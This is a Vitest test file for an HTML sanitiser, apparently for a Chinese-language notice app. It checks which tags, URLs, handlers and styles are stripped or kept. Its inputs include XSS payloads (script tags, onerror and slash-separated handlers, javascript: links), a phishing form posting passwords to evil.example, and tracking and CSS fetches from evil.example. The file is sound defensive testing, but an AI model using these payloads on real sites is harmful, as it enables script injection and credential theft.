// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

// The cases compare the whole returned string, so they also fix how the result is written out: a
// style that survives comes back as `name: value;` pairs joined by one space. They need the jsdom
// environment, because without a window `sanitizeHtml` returns escaped text instead. Where no
// options are passed, FILE_ROOT from the settings decides, so the kept `/file/` pictures rely on a
// base that covers that folder.
describe('sanitizeHtml', () => {
  // What remains differs by kind. A script, frame or style sheet goes with its content; a refused
  // link loses only its `href` and keeps its caption; a refused picture is replaced by its alt
  // text, which is empty here. `onerror` is first renamed to a data attribute, which the profile
  // then drops.
  it.each([
    ['a script in a notice body', '<p>通知<script>alert(1)</script></p>', '<p>通知</p>'],
    ['an event handler on an image', '<p>通知<img src="/file/x.png" onerror="alert(1)"></p>', '<p>通知<img src="/file/x.png"></p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点此</a>', '<a>点此</a>'],
    ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">点此</a>', '<a>点此</a>'],
    ['an iframe', '<p>a</p><iframe src="https://evil.example"></iframe>', '<p>a</p>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">b', 'b'],
    ['a style sheet', '<style>body{display:none}</style><p>c</p>', '<p>c</p>'],
    ['a script inside svg', '<svg><script>alert(1)</script><circle r="1"></circle></svg>', ''],
    ['an onclick on a paragraph', '<p onclick="steal()">d</p>', '<p>d</p>'],
    ['an image from a script URL', '<img src="javascript:alert(1)">', ''],
    ['an inline image that is not a picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', ''],
  ])('removes %s', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean)
  })

  // Each input is already in the form the serialiser writes, with `tbody` present and styles
  // ending in a semicolon; otherwise the parser's additions would make the comparison fail. In the
  // last row `online=` and `onload=` stand outside any tag, so the renaming of handlers must not
  // touch them.
  it.each([
    ['an image of the file service', '<img src="/file/a.jpg">'],
    ['an inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a web link', '<a href="https://port.example.com/notice">详情</a>'],
    ['formatted text with inline style', '<p style="color: red;"><strong>注意</strong><br>安全</p>'],
    ['an http link (kept for the tap to refuse)', '<a href="http://port.example.com/x">x</a>'],
    ['a styled table cell', '<table><tbody><tr><td style="text-align: center; width: 50%;" colspan="2">1</td></tr></tbody></table>'],
    ['a table', '<table><tbody><tr><td>1</td></tr></tbody></table>'],
    ['plain Chinese text with line breaks', '各位司机：\n  今日起实行新规。\n谢谢配合'],
    ['text that reads like a handler', '<p>设置 online=1 后 onload=2 生效</p>'],
  ])('keeps %s', (_, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  // A word such as `position`, `url(` or a backslash rejects the whole style attribute, not just
  // its declaration, so the overlay row loses its width and height too. Captions of buttons,
  // selects and text areas go with the controls. The slash row covers handlers that follow `/`
  // instead of a space, which the renaming pattern has to match as well.
  it.each([
    ['a phishing form', '<p>请重新登录</p><form action="https://evil.example/steal"><input name="password"><button>登录</button></form>', '<p>请重新登录</p>'],
    ['a text area and a select', '<textarea>a</textarea><select><option>b</option></select>c', 'c'],
    ['a fixed-position overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%">点此领取</div>', '<div>点此领取</div>'],
    ['a position hidden by a CSS escape', '<div style="pos\\69tion: fixed">x</div>', '<div>x</div>'],
    ['a background image from elsewhere', '<p style="background: URL(https://evil.example/t.gif)">y</p>', '<p>y</p>'],
    ['a style expression', '<p style="width: expression(alert(1))">z</p>', '<p>z</p>'],
    ['an http image', '<img src="http://evil.example/t.gif">', ''],
    ['an image elsewhere on the app origin', '<img src="/prod-api/logout">', ''],
    ['a base, meta and link', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css">t', 't'],
    ['a link that names the app itself', '<a href="/pages/public/login">登录</a>', '<a>登录</a>'],
    ['a handler written after a slash', '<img/onerror=alert(1) src="/file/a.png"><svg/onload=alert(2)>', '<img src="/file/a.png">'],
    ['class, id and data attributes', '<p class="van-overlay" id="app" data-x="1">w</p>', '<p>w</p>'],
  ])('removes %s', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean)
  })

  // A plain http picture can pass only through the file base, so the first expectation proves the
  // option is used. The second has another host, hence another origin.
  it('takes images from the file base it is given', () => {
    expect(sanitizeHtml('<img src="http://files.port.example/a.jpg">', { fileBase: 'http://files.port.example/' })).toBe('<img src="http://files.port.example/a.jpg">')
    expect(sanitizeHtml('<img src="http://files.port.example.evil/a.jpg">', { fileBase: 'http://files.port.example/' })).toBe('')
  })

  // Both addresses are resolved as URLs before they are compared. The base `/upfile` becomes the
  // folder `/upfile/`, which `/upfile/a.jpg` starts with and `/upfile-old/a.jpg` does not;
  // `/upfile/../prod-api/x.jpg` resolves to `/prod-api/x.jpg` and falls outside.
  // `//evil.example/file/a.png` has a matching path but another origin.
  it.each([
    ['a base without its closing slash', 'https://file.port.example/upfile', 'https://file.port.example/upfile/a.jpg', true],
    ['a host that begins like the file host', 'https://file.port.example', 'https://file.port.example.other.example/a.jpg', false],
    ['a sibling folder of a base without its slash', 'https://file.port.example/upfile', 'https://file.port.example/upfile-old/a.jpg', false],
    ['a climb out of the base', 'https://file.port.example/upfile/', 'https://file.port.example/upfile/../prod-api/x.jpg', false],
    ['another port of the file host', 'https://file.port.example/', 'https://file.port.example:8443/a.jpg', false],
    ['plain http on the file host', 'https://file.port.example/', 'http://file.port.example/a.jpg', false],
    ['the file host in capitals', 'https://file.port.example/', 'https://FILE.port.example/a.jpg', true],
    ['a path under a relative base', '/file/', '/file/auth/a.png', true],
    ['another host under a relative base', '/file/', '//evil.example/file/a.png', false],
  ])('the file base matches by origin and folder: %s', (_, base, src, kept) => {
    // The empty host list closes the other way in for https pictures, so a kept one must have
    // passed by the file base.
    expect(sanitizeHtml(`<img src="${src}">`, { fileBase: base, imageHosts: [] })).toBe(kept ? `<img src="${src}">` : '')
  })

  // Host names are compared whole and in lower case, while the attribute is kept as written. URL
  // parsing drops 443 as the default port of https, so that row counts as having no port; 8443
  // stays and the picture is refused, leaving its alt text.
  it.each([
    ['a host the settings allow', '<img src="https://img.port.example/a.jpg" alt="港区">', '<img src="https://img.port.example/a.jpg" alt="港区">'],
    ['its host in capitals', '<img src="https://IMG.port.example/a.jpg">', '<img src="https://IMG.port.example/a.jpg">'],
    ['any other https host, leaving its alt text', '<p>看<img src="https://tracker.example/p.gif" alt="标志">图</p>', '<p>看标志图</p>'],
    ['a host that only starts like an allowed one', '<img src="https://img.port.example.evil/a.jpg">', ''],
    ['another port of an allowed host', '<img src="https://img.port.example:8443/a.jpg" alt="港区">', '港区'],
    ['https\'s own port named', '<img src="https://img.port.example:443/a.jpg">', '<img src="https://img.port.example:443/a.jpg">'],
  ])('an https picture from %s', (_, html, clean) => {
    expect(sanitizeHtml(html, { imageHosts: ['img.port.example'] })).toBe(clean)
  })

  // Sizes are followed from 16 px. The first 200 % gives 32 and may stay; the next would give 64
  // and is set to 32. `<big>` multiplies by 1.2: 19.2, 23.04, 27.65, then 33.18, so the fourth is
  // the first to be bounded. `<small>` divides: 13.33, 11.11, then 9.26, raised to 10. `size="7"`
  // stands for 48 and becomes 32, while `+2` gives 24 and is left alone.
  it.each([
    ['five nested 200 % spans with line-height 0', '<span style="font-size:200%;line-height:0">'.repeat(3) + '大' + '</span>'.repeat(3), '<span style="font-size: 200%;"><span style="font-size: 32px;"><span style="font-size: 32px;">大</span></span></span>'],
    ['<font size=7>', '<font size="7">大</font>', '<font style="font-size: 32px;">大</font>'],
    ['a relative <font> size within the bound', '<font size="+2">a</font>', '<font size="+2">a</font>'],
    ['nested <big>', '<big>'.repeat(5) + '大' + '</big>'.repeat(5), '<big><big><big><big style="font-size: 32px;"><big style="font-size: 32px;">大</big></big></big></big></big>'],
    ['nested <small>', '<small>'.repeat(4) + '小' + '</small>'.repeat(4), '<small><small><small style="font-size: 10px;"><small style="font-size: 10px;">小</small></small></small></small>'],
    ['an em inside a heading', '<h1><span style="font-size: 2em; color: red">大</span></h1>', '<h1><span style="color: red; font-size: 32px;">大</span></h1>'],
    [
      'five nested spans that declare a small size first and 200 % last',
      '<span style="font-size:10px;font-size:200%">'.repeat(5) + '大' + '</span>'.repeat(5),
      '<span style="font-size: 200%;">' + '<span style="font-size: 32px;">'.repeat(4) + '大' + '</span>'.repeat(5),
    ],
    ['a size declared twice, the huge one last', '<span style="font-size: 12px; color: red; font-size: 400px">x</span>', '<span style="color: red;">x</span>'],
    ['line heights below the font\'s own', '<p style="line-height: 1.5">x</p><p style="line-height: 24px">y</p><p style="line-height: 0.5">z</p><p style="line-height: 0">w</p>', '<p style="line-height: 1.5;">x</p><p style="line-height: 24px;">y</p><p>z</p><p>w</p>'],
  ])('bounds the size the text is drawn at through nesting: %s', (_, html, clean) => {
    // A bounded size is appended after the other declarations, which is why `color: red` comes
    // first in the heading row. When the last of two sizes is refused, the earlier 12px does not
    // come back.
    expect(sanitizeHtml(html)).toBe(clean)
  })

  // These styles hold none of the words that reject an attribute outright, so each declaration is
  // judged alone and its harmless neighbours stay. One negative part fails a whole margin
  // shorthand. The `background-color` rule itself accepts anything; it is the plain-value pattern,
  // with rgb and hsl as its only functions, that stops the image set.
  it.each([
    ['a transform over the title', '<p style="transform: translateY(-200px); color: red;">假标题</p>', '<p style="color: red;">假标题</p>'],
    ['a negative margin', '<p style="margin-top: -300px; text-align: center;">x</p>', '<p style="text-align: center;">x</p>'],
    ['a negative side of a margin shorthand', '<p style="margin: 0 -50px">x</p>', '<p>x</p>'],
    ['a huge font', '<span style="font-size: 400px; font-weight: bold;">x</span>', '<span style="font-weight: bold;">x</span>'],
    ['a huge font in em', '<span style="font-size: 12em">x</span>', '<span>x</span>'],
    ['a picture set that fetches', '<p style="background-image: image-set(\'https://evil.example/t.gif\' 1x)">x</p>', '<p>x</p>'],
    ['a colour that fetches through a function', '<p style="background-color: -webkit-image-set(\'https://evil.example/t.gif\' 1x)">x</p>', '<p>x</p>'],
    ['a layer order', '<p style="z-index: 9999; opacity: 0.99">x</p>', '<p>x</p>'],
  ])('drops %s from a style', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean)
  })

  // `auto` is accepted for margins but not for paddings, and 18px lies within the 10 to 32 px
  // allowed, so nothing is rewritten.
  it.each([
    ['colours, weight and a bounded font size', '<p style="color: rgb(200, 0, 0); background-color: #fff8e1; font-size: 18px; font-weight: 600;">注意</p>'],
    ['margins and paddings of zero and more', '<p style="margin: 0 auto; padding: 4px 8px; text-indent: 2em;">段落</p>'],
  ])('keeps %s', (_, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })
})
